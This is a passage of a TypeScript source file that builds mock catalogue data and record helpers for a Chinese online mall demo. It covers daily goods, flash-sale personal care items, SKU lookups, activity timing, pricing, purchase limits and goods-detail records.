    pictures: ['goods/teacup_1.png'],
    goodsContent: content(['goods/teacup_1.png'], '小程序专享'),
    saleChannel: 1,
    specs: [
      {
        specId: 7,
        name: '款式',
        values: [
          { id: '701', name: '单杯' },
          { id: '702', name: '对杯' },
        ],
      },
    ],
    skus: [
      {
        skuId: '6000201',
        skuName: '单杯',
        attrValue: '7:701',
        price: 88,
        marketPrice: 128,
        stock: 40,
        picture: 'goods/teacup_1.png',
      },
      {
        skuId: '6000202',
        skuName: '对杯',
        attrValue: '7:702',
        price: 158,
        marketPrice: 236,
        stock: 20,
        picture: 'goods/teacup_1.png',
      },
    ],
    labels: ['小程序专享'],
  },
];

export function isPoliceGoods(goodsId: string): boolean {
  return POLICE_GOODS.some((g) => g.goodsId === goodsId);
}

/** The category tree's goods, in the order they were made (ids ascending). */
export const CATEGORY_GOODS: readonly CatalogueGoods[] = categoryGoods();

/** One daily goods: one SKU, a brand, its guarantees and a picture of its kind. */
function daily(
  seq: number,
  kind: { id: string; name: string },
  brand: string,
  name: string,
  price: number,
  sold: string,
  picture: string,
  services: readonly CatalogueService[],
): CatalogueGoods {
  const goodsId = String(40000 + seq);
  return {
    goodsId,
    goodsName: `${brand} ${name}`,
    shopId: '219',
    shopName: '禾岚日用百货店',
    categoryId1: '9',
    categoryName1: '日用百货',
    categoryId2: '91',
    categoryName2: '家庭清洁',
    categoryId3: kind.id,
    categoryName3: kind.name,
    introduction: `${brand}${kind.name}，家中常备`,
    salesStr: sold,
    minBuy: 1,
    maxBuy: 20,
    pictures: [picture],
    goodsContent: content([picture], `${brand} · ${kind.name}`),
    specs: [],
    skus: [
      {
        skuId: `${goodsId}01`,
        skuName: name.split(' ').pop() ?? name,
        attrValue: '',
        price,
        marketPrice: Math.round(price * 13) / 10,
        stock: 500,
        picture,
      },
    ],
    labels: [],
    services: [...services],
    brand,
  };
}

const TISSUE = { id: '9101', name: '抽纸' };
const ROLL = { id: '9102', name: '卷纸' };
const DETERGENT = { id: '9103', name: '洗衣液' };
const MILK = { id: '9104', name: '纯牛奶' };
const [GENUINE, SEVEN_DAYS, FAST] = SERVICES;
const ALL_SERVICES = [GENUINE, SEVEN_DAYS, FAST];

const PAPER_BRANDS = ['柔境', '云朵', '素清'];
const PAPER_PICTURES: Record<string, string> = {
  柔境: 'goods/tissue_1.png',
  云朵: 'goods/tissue_2.png',
  素清: 'goods/tissue_2.png',
};
const GUARANTEE_SETS = [ALL_SERVICES, [GENUINE, FAST], [GENUINE], [GENUINE, SEVEN_DAYS]];

/** Twelve packs of tissues per brand: eleven between 30 and 60 yuan, one small pack below. */
function tissueGoods(start: number): CatalogueGoods[] {
  const out: CatalogueGoods[] = [];
  PAPER_BRANDS.forEach((brand, b) => {
    for (let k = 0; k < 12; k++) {
      const layers = 3 + (k % 2);
      const sheets = [100, 120, 130][k % 3];
      const packs = [6, 12, 18, 24][Math.floor(k / 3) % 4];
      const small = k === 11;
      out.push(
        daily(
          start + out.length,
          TISSUE,
          brand,
          small ? `抽纸 便携装 ${layers}层×10包` : `抽纸 ${layers}层${sheets}抽×${packs}包`,
          small ? 19.9 : Math.round((31.9 + 2.5 * k + b) * 10) / 10,
          `已售${(1200 + ((k * 977 + b * 331) % 9000)).toString()}件`,
          PAPER_PICTURES[brand],
          GUARANTEE_SETS[(k + b) % GUARANTEE_SETS.length],
        ),
      );
    }
  });
  return out;
}

const TISSUES = tissueGoods(1);
const AFTER_TISSUES = TISSUES.length + 1;

/**
 * Daily goods of several brands (ids from 40001): tissues, rolls, detergents and milk, with
 * guarantees and prices spread so that the search's filters, sorts and pages each have work.
 */
export const DAILY_GOODS: readonly CatalogueGoods[] = [
  ...TISSUES,
  daily(
    AFTER_TISSUES,
    ROLL,
    '云朵',
    '有芯卷纸 4层200克×27卷',
    59.9,
    '已售2.6万件',
    'goods/roll_1.png',
    ALL_SERVICES,
  ),
  daily(
    AFTER_TISSUES + 1,
    ROLL,
    '柔境',
    '无芯卷纸 4层×20卷',
    45.9,
    '已售1.2万件',
    'goods/roll_1.png',
    [GENUINE, FAST],
  ),
  daily(
    AFTER_TISSUES + 2,
    ROLL,
    '素清',
    '卷纸 家庭装×30卷',
    35.9,
    '已售7300件',
    'goods/roll_1.png',
    [GENUINE],
  ),
  daily(
    AFTER_TISSUES + 3,
    ROLL,
    '柔境',
    '卷纸 4层140克×36卷 量贩装',
    129.9,
    '已售3400件',
    'goods/roll_1.png',
    ALL_SERVICES,
  ),
  daily(
    AFTER_TISSUES + 4,
    ROLL,
    '云朵',
    '厨房用纸 2层×8卷',
    26.9,
    '已售4100件',
    'goods/roll_1.png',
    [GENUINE, FAST],
  ),
  daily(
    AFTER_TISSUES + 5,
    DETERGENT,
    '净澜',
    '深层洁净洗衣液 3kg',
    39.9,
    '已售4.2万件',
    'goods/detergent_1.png',
    ALL_SERVICES,
  ),
  daily(
    AFTER_TISSUES + 6,
    DETERGENT,
    '白鹭',
    '薰衣草洗衣液 2kg×2瓶',
    49.9,
    '已售2.2万件',
    'goods/detergent_2.png',
    [GENUINE, SEVEN_DAYS],
  ),
  daily(
    AFTER_TISSUES + 7,
    DETERGENT,
    '净澜',
    '婴幼儿洗衣液 1kg',
    29.9,
    '已售8800件',
    'goods/detergent_1.png',
    [GENUINE, FAST],
  ),
  daily(
    AFTER_TISSUES + 8,
    DETERGENT,
    '白鹭',
    '洗衣凝珠 52颗',
    59.9,
    '已售6100件',
    'goods/detergent_2.png',
    [GENUINE],
  ),
  daily(
    AFTER_TISSUES + 9,
    MILK,
    '牧原春',
    '全脂纯牛奶 250ml×24盒',
    69.9,
    '已售5.3万件',
    'goods/milk_1.png',
    ALL_SERVICES,
  ),
  daily(
    AFTER_TISSUES + 10,
    MILK,
    '草原晨',
    '纯牛奶 200ml×24盒',
    55.9,
    '已售3.6万件',
    'goods/milk_2.png',
    [GENUINE, FAST],
  ),
  daily(
    AFTER_TISSUES + 11,
    MILK,
    '牧原春',
    '低脂高钙牛奶 250ml×12盒',
    42.9,
    '已售1.1万件',
    'goods/milk_1.png',
    [GENUINE, SEVEN_DAYS],
  ),
  daily(
    AFTER_TISSUES + 12,
    MILK,
    '草原晨',
    '有机纯牛奶 250ml×12盒',
    79.9,
    '已售9900件',
    'goods/milk_2.png',
    ALL_SERVICES,
  ),
  daily(
    AFTER_TISSUES + 13,
    DETERGENT,
    '净澜',
    '护色洗衣液 2kg',
    45.9,
    '已售5600件',
    'goods/detergent_1.png',
    [GENUINE, SEVEN_DAYS],
  ),
  daily(
    AFTER_TISSUES + 14,
    DETERGENT,
    '白鹭',
    '除菌洗衣液 1.5kg',
    36.9,
    '已售3900件',
    'goods/detergent_2.png',
    [GENUINE],
  ),
  daily(
    AFTER_TISSUES + 15,
    MILK,
    '牧原春',
    '儿童成长牛奶 200ml×16盒',
    49.9,
    '已售7700件',
    'goods/milk_1.png',
    [GENUINE, FAST],
  ),
  daily(
    AFTER_TISSUES + 16,
    MILK,
    '草原晨',
    '高钙纯牛奶 250ml×16盒',
    52.9,
    '已售6400件',
    'goods/milk_2.png',
    [GENUINE],
  ),
];

/** Personal care sold in the afternoon flash-sale session: goods a reminder can be set for. */
const CARE_GOODS: readonly CatalogueGoods[] = (
  [
    ['10031', '玻尿酸补水面膜 10片装', 'mask_1', 69, 99, 39.9, '水润透亮，敏感肌可用'],
    ['10032', '氨基酸温和洁面乳 120克', 'cleanser_1', 49, 69, 29.9, '细腻泡沫，洗后不紧绷'],
    ['10033', '樱花香氛护手霜 礼盒3支', 'hand_cream_1', 59, 89, 35, '清爽不黏，持久留香'],
  ] as const
).map(([goodsId, goodsName, picture, price, marketPrice, activityPrice, introduction], i) =>
  single(
    {
      goodsId,
      goodsName,
      shopId: '221',
      shopName: '禾岚美妆个护馆',
      categoryId1: '9',
      categoryName1: '日用百货',
      categoryId2: '92',
      categoryName2: '个人护理',
      categoryId3: '921',
      categoryName3: '护肤',
      introduction,
      salesStr: `已售${(3200 + i * 1700).toString()}件`,
      pictures: [`goods/${picture}.png`],
      activity: {
        type: '2',
        id: `${7011 + i}`,
        title: '整点秒杀',
        startInMinutes: 60,
        endInMinutes: 540,
        buyMax: 2,
      },
      labels: ['秒杀'],
    },
    {
      skuName: goodsName.split(' ').pop() ?? goodsName,
      price,
      marketPrice,
      activityPrice,
      stock: 120,
    },
    '下午场秒杀 整点开抢',
  ),
);

/**
 * Every goods the mall sells, section by section: the shop's own goods (which the home and the
 * recommendations list), the category tree's and the daily goods; the search looks through all. A new section of goods is one
 * more entry here; goods detail, SKU lookups, cart lines, previews and orders then find it.
 */
const SECTIONS: readonly (readonly CatalogueGoods[])[] = [
  CATALOGUE,
  CATEGORY_GOODS,
  DAILY_GOODS,
  POLICE_GOODS,
  CARE_GOODS,
  GROUP_GOODS,
];

/** Every goods of every section, in section order: what the search looks through. */
export function everyGoods(): readonly CatalogueGoods[] {
  return EVERY_GOODS;
}
const EVERY_GOODS: readonly CatalogueGoods[] = SECTIONS.flat();

const GOODS_BY_ID = new Map<string, CatalogueGoods>();
const SKU_BY_ID = new Map<string, { goods: CatalogueGoods; sku: CatalogueSku }>();
for (const goods of EVERY_GOODS) {
  // Two sections must never claim one id: a lookup would find only one of them.
  if (GOODS_BY_ID.has(goods.goodsId)) throw new Error(`goods ${goods.goodsId} listed twice`);
  GOODS_BY_ID.set(goods.goodsId, goods);
  for (const sku of goods.skus) {
    if (SKU_BY_ID.has(sku.skuId)) throw new Error(`SKU ${sku.skuId} listed twice`);
    SKU_BY_ID.set(sku.skuId, { goods, sku });
  }
}

/** The goods of a rank, best first: goods on sale of its categories, police goods aside. */
export function rankGoods(rank: RankSpec): CatalogueGoods[] {
  return rankMembers(rank, EVERY_GOODS, (g) => onSale(g) && !isPoliceGoods(g.goodsId));
}

/** Each ranked goods' badge: its place in the first rank that holds it. */
let rankBadges: Map<string, ReturnType<typeof rankBadge>> | undefined;
function goodsRankInfo(goodsId: string): ReturnType<typeof rankBadge> | undefined {
  if (rankBadges === undefined) {
    rankBadges = new Map();
    for (const rank of RANKS) {
      rankGoods(rank).forEach((g, i) => {
        if (!rankBadges!.has(g.goodsId)) rankBadges!.set(g.goodsId, rankBadge(rank, i + 1));
      });
    }
  }
  return rankBadges.get(goodsId);
}

export function findGoods(goodsId: string): CatalogueGoods | undefined {
  return GOODS_BY_ID.get(goodsId);
}

export function findSku(skuId: string): { goods: CatalogueGoods; sku: CatalogueSku } | undefined {
  return SKU_BY_ID.get(skuId);
}

/** The SKU of a goods for a combination of attribute values, whatever the order of its pairs. */
export function skuForAttr(goods: CatalogueGoods, attrValue: string): CatalogueSku | undefined {
  const key = (text: string) =>
    text
      .split(';')
      .map((p) => p.trim())
      .filter(Boolean)
      .sort()
      .join(';');
  const wanted = key(attrValue);
  return goods.skus.find((s) => key(s.attrValue) === wanted);
}

/** Minutes of the mall's clock since its activities were laid out. */
function elapsedMinutes(clock: MallClock): number {
  return (clock.now - clock.anchor) / 60_000;
}

/** The buying window in minutes from the layout moment; a seckill's is its round's. */
function buyingWindow(a: CatalogueActivity, clock: MallClock): { start: number; end: number } {
  if (a.round === undefined) return { start: a.startInMinutes, end: a.endInMinutes };
  const round = roundFromLayout(clock, a.round);
  return { start: (round.start - clock.anchor) / 60_000, end: (round.end - clock.anchor) / 60_000 };
}

/** Whether the goods's buying window is open now. */
export function activityRunning(goods: CatalogueGoods, clock: MallClock): boolean {
  const a = goods.activity;
  if (!a) return false;
  const t = elapsedMinutes(clock);
  const window = buyingWindow(a, clock);
  return window.start <= t && t < window.end;
}

/** Whether a subscribe-buy goods takes reservations now. */
export function inReservationWindow(goods: CatalogueGoods, clock: MallClock): boolean {
  const a = goods.activity;
  if (a?.type !== '1' || a.subscribeFromMinutes === undefined) return false;
  const t = elapsedMinutes(clock);
  return a.subscribeFromMinutes <= t && t < (a.subscribeToMinutes ?? a.startInMinutes);
}

/**
 * Whether the goods's record carries its activity: seckills and subscribe-buys in every phase
 * (their cards and buy bars tell before, during and after), the others until they end.
 */
function activityShown(goods: CatalogueGoods, clock: MallClock): boolean {
  const a = goods.activity;
  if (!a) return false;
  return a.type === '2' || a.type === '1' || elapsedMinutes(clock) < buyingWindow(a, clock).end;
}

/** The unit price a shopper pays for a SKU now: the activity price while it runs. */
export function unitPrice(goods: CatalogueGoods, sku: CatalogueSku, clock: MallClock): number {
  return sku.activityPrice !== undefined && activityRunning(goods, clock)
    ? sku.activityPrice
    : sku.price;
}

export function skuMinBuy(goods: CatalogueGoods, sku: CatalogueSku): number {
  return sku.minBuy ?? goods.minBuy;
}

function skuMaxBuy(goods: CatalogueGoods, sku: CatalogueSku): number {
  return sku.maxBuy ?? goods.maxBuy;
}

function activityBuyMax(goods: CatalogueGoods, sku: CatalogueSku, clock: MallClock): number {
  if (!goods.activity || !activityRunning(goods, clock)) return 0;
  return sku.activityBuyMax ?? goods.activity.buyMax;
}

/** Whether the goods can be bought at all: on the shelf and not only in the mini program. */
export function onSale(goods: CatalogueGoods): boolean {
  return goods.goodsState !== '0' && goods.saleChannel !== 1;
}

/** The largest quantity one order may hold: the activity limit, the goods limit, the stock. */
export function buyLimit(goods: CatalogueGoods, sku: CatalogueSku, clock: MallClock): number {
  const limits = [sku.stock];
  const max = skuMaxBuy(goods, sku);
  if (max > 0) limits.push(max);
  const activityMax = activityBuyMax(goods, sku, clock);
  if (activityMax > 0) limits.push(activityMax);
  if (goods.activity?.type === '1' && activityRunning(goods, clock)) {
    limits.push(sku.activityStock ?? sku.stock);
  }
  return Math.min(...limits);
}

function time(clock: MallClock, minutes: number | undefined): string {
  if (minutes === undefined) return '';
  return format(new Date(clock.anchor + minutes * 60_000), DATE_TIME);
}

/** The four time texts of an activity, as each type uses them. */
function activityTimes(a: CatalogueActivity, clock: MallClock) {
  const window = buyingWindow(a, clock);
  const start = time(clock, window.start);
  const end = time(clock, window.end);
  switch (a.type) {
    case '2':
      return { roundStartTime: start, roundEndTime: '', hotStart: '', hotEnd: end };
    case '1':
      return {
        roundStartTime: time(clock, a.subscribeFromMinutes),
        roundEndTime: time(clock, a.subscribeToMinutes),
        hotStart: start,
        hotEnd: end,
      };
    default:
      return { roundStartTime: '', roundEndTime: '', hotStart: start, hotEnd: end };
  }
}

/** What a record says about its reader: reservations and favourites. */
export interface GoodsViewer {
  reservations: Set<string>;
  favorites: string[];
}

function specFormat(goods: CatalogueGoods): string {
  if (goods.specs.length === 0) return '';
  return JSON.stringify(
    goods.specs.map((s) => ({
      spec_name: s.name,
      spec_id: s.specId,
      value: s.values.map((v) => ({
        spec_value_name: v.name,
        spec_name: s.name,
        spec_id: String(s.specId),
        spec_value_id: v.id,
        spec_show_type: 1,
        spec_value_data: '',
      })),
    })),
  );
}

/** One picture per look of a multi-SKU goods (the first SKU showing it), for the SKU selector. */
function skuImageList(goods: CatalogueGoods): Record<string, unknown>[] {
  const seen = new Set<string>();
  return goods.skus.flatMap((s) => {
    if (seen.has(s.picture)) return [];
    seen.add(s.picture);
    return [
      {
        attrValueItems: s.attrValue,
        listSkuId: goods.skus.filter((o) => o.picture === s.picture).map((o) => o.skuId),
        marketPrice: s.marketPrice,
        picCoverMidUrl: s.picture,
        picture: s.picture,
        pictureUrl: s.picture,
        price: s.price,
        seckillPrice: s.activityPrice ?? s.price,
        skuId: s.skuId,
        skuName: s.skuName,
      },
    ];
  });
}

/** The goods record of one SKU, as lists, the detail page and the specs sheet read it. */
export function goodsRecord(
  goods: CatalogueGoods,
  sku: CatalogueSku = goods.skus[0],
  clock: MallClock = clockAt(),
  detail = false,
  viewer?: GoodsViewer,
): Record<string, unknown> {
  const a = goods.activity;
  const shown = a !== undefined && activityShown(goods, clock);
  const running = a !== undefined && activityRunning(goods, clock);
  const times = a && shown ? activityTimes(a, clock) : undefined;
  // The detail page of a flash sale still to come shows its price on the discount label.
  const priceTold = running || (detail && shown && a.type === '19');
  const spuStock = goods.skus.reduce((n, s) => n + s.stock, 0);
  const activityStock = (s: CatalogueSku) => s.activityStock ?? s.stock;
  const record: Record<string, unknown> = {
    activityBuyMax: activityBuyMax(goods, sku, clock),
    activityMemberNum: shown ? (a.memberNum ?? 0) : 0,
    activityPrice: priceTold && sku.activityPrice !== undefined ? sku.activityPrice : null,
    activityPromotionType: shown ? a.type : null,
    activityTitle: shown ? a.title : null,
    activityId: shown ? a.id : '',
    activityUserRightFlag: shown ? (a.userRightFlag ?? '1') : '1',
    attrValue: sku.attrValue,
    categoryId1: goods.categoryId1,
    categoryId2: goods.categoryId2,
    categoryId3: goods.categoryId3,
    categoryName1: goods.categoryName1,
    categoryName2: goods.categoryName2,
    categoryName3: goods.categoryName3,
    equitySource: goods.services ? JSON.stringify(goods.services) : '',
    fullReductionItemList: shown && a.type === '6' ? [FULL_REDUCTION_RULE] : [],
    goodsId: goods.goodsId,
    goodsMainDrawing: goods.pictures[0],
    picture: goods.pictures[0],
    goodsName: goods.goodsName,
    goodsSpecFormat: specFormat(goods),
    goodsState: goods.goodsState ?? '1',
    hotSellingStartTime: times?.hotStart ?? '',
    hotSellingEndTime: times?.hotEnd ?? '',
    introduction: goods.introduction,
    isFreeShipping: 0,
    labelDetailList: goods.labelPictures ?? [],
    labelTextList: goods.labels,
    marketPrice: sku.marketPrice,
    maxBuy: skuMaxBuy(goods, sku),
    minBuy: skuMinBuy(goods, sku),
    price: sku.price,
    rateValue: goods.rateValue ?? 0,
    roundStartTime: times?.roundStartTime ?? '',
    roundEndTime: times?.roundEndTime ?? '',
    monitorId: shown ? (a.monitorId ?? '') : '',
    shippingFeeTemplateId: goods.shippingFeeTemplateId ?? null,
    shopId: goods.shopId,
    shopName: goods.shopName,
    skuId: sku.skuId,
    skuImage: sku.picture,
    // the carousel of the detail page: this SKU's picture first, then the goods's others
    skuImages: [sku.picture, ...goods.pictures.filter((p) => p !== sku.picture)].join(','),
    skuName: sku.skuName,
    skuStatus: '1',
    goodsSaleChannelType: goods.saleChannel ?? 0,
    spuStock,
    stock: sku.stock,
    pictureMidUrlList: goods.pictures.join(','),
    pictureBigUrl: goods.pictures.join(';'),
    preFlag: viewer?.reservations.has(goods.goodsId) ? '1' : '',
    newUserActivityImg: goods.newUserActivityImg ?? '',
    activitySkuResidueNum: shown ? activityStock(sku) : 0,
    activityGoodsResidueNum: shown ? goods.skus.reduce((n, s) => n + activityStock(s), 0) : 0,
    labelCornerPic: goods.labelCornerPic ?? '',
    labelDetailPic: goods.labelDetailPic ?? '',
    // the cards add a goods with nothing to choose at once: only a choice of SKUs counts
    skuCount: goods.skus.length > 1 ? goods.skus.length : 0,
    promotionAura: goods.aura
      ? {
          mainAuraImage: goods.aura.image,
          showPriceFlag: 1,
          priceColour: goods.aura.priceColour,
          salesTalk: goods.aura.salesTalk,
        }
      : null,
    salesStr: goods.salesStr,
    gAppId: goods.saleChannel === 1 ? DEMO_MINI_APP_ID : '',
    jumpData: goods.saleChannel === 1 ? `pages/goods/detail?skuId=${sku.skuId}` : '',
    activityPriceShowFlag: shown ? (a.priceShowFlag ?? '1') : '1',
    goodsRankInfo: goodsRankInfo(goods.goodsId) ?? null,
  };
  if (a?.type === '9' && shown) {
    // three groups under way, so the detail page's block has two pages to turn
    record.teamUpGroupList = [
      {
        groupCode: `G${a.id}01`,
        teamUpPersonList: [
          { buyerId: '880031', nickName: '陈**', primaryFlag: '1', userHeadImg: '' },
        ],
      },
      {
        groupCode: `G${a.id}02`,
        teamUpPersonList: [
          { buyerId: '880032', nickName: '', primaryFlag: '1', userHeadImg: 'avatar/def_02.png' },
          {
            buyerId: '880033',
            nickName: '小鹿',
            primaryFlag: '0',
            userHeadImg: 'avatar/def_03.png',
          },
        ],
      },
      {
        groupCode: `G${a.id}03`,
        teamUpPersonList: [
          {
            buyerId: '880034',
            nickName: '山间清风',
            primaryFlag: '1',
            userHeadImg: 'avatar/def_01.png',
          },
          {
            buyerId: '880035',
            nickName: '阿南',
            primaryFlag: '0',
            userHeadImg: 'avatar/def_05.png',
          },
          {
            buyerId: '880036',
            nickName: '晚风',
            primaryFlag: '0',
            userHeadImg: 'avatar/def_06.png',
          },
        ],
      },
    ];
  }
  if (goods.specs.length > 0) record.realSkuImagesList = skuImageList(goods);
  // A goods of a running quantity discount keeps its own activity type; the coupon sheet reads this.
  const quantityDiscount = discountItemRecord(goods.goodsId, clock);
  if (quantityDiscount) record.quantityDiscountItemVo = quantityDiscount;
  if (detail) {
    record.goodsContent = goods.goodsContent;
    record.goodsExplainList = [
      {
        explainName: '购买说明',
        explainContentList: [
          { explainKey: '配送费用', explainValue: '' },
          { explainKey: '发货时间', explainValue: '付款后48小时内发货' },
          { explainKey: '售后说明', explainValue: '签收后如有质量问题，请在48小时内联系客服处理' },
        ],
      },
    ];
    record.goodsAttributeList = (goods.attributes ?? []).map(([name, value], i) => ({
      attributeId: i + 1,
      attributeName: name,
      attributeValue: value,
      goodsId: goods.goodsId,
      id: Number(goods.goodsId) * 100 + i,
      operateType: 0,
      sort: i + 1,
    }));
    record.favorites = viewer?.favorites.includes(sku.skuId) ?? false;
  }
  return record;
}
